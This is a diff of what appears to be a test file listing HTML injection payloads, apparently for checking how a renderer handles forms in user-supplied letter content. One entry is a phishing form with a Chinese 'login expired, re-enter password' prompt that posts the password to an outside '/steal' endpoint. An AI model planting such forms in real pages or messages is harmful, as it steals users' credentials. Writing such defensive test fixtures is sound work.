@@ -32,7 +32,11 @@ interface Payload {
 }
 
 const PAYLOADS: Payload[] = [
-  { name: 'form-no-action', content: '<form><button><b>载荷一</b></button><p>请确认</p></form>', tap: 'b' },
+  {
+    name: 'form-no-action',
+    content: '<form><button><b>载荷一</b></button><p>请确认您的身份后继续阅读这封感谢信的全部内容</p></form>',
+    tap: 'b',
+  },
   {
     name: 'form-password',
     content: `<form action="${OUTSIDE}/steal" method="post"><button type="submit"><b>载荷二</b></button><input type="password" name="password" placeholder="登录已过期，请重新输入密码"></form>`,
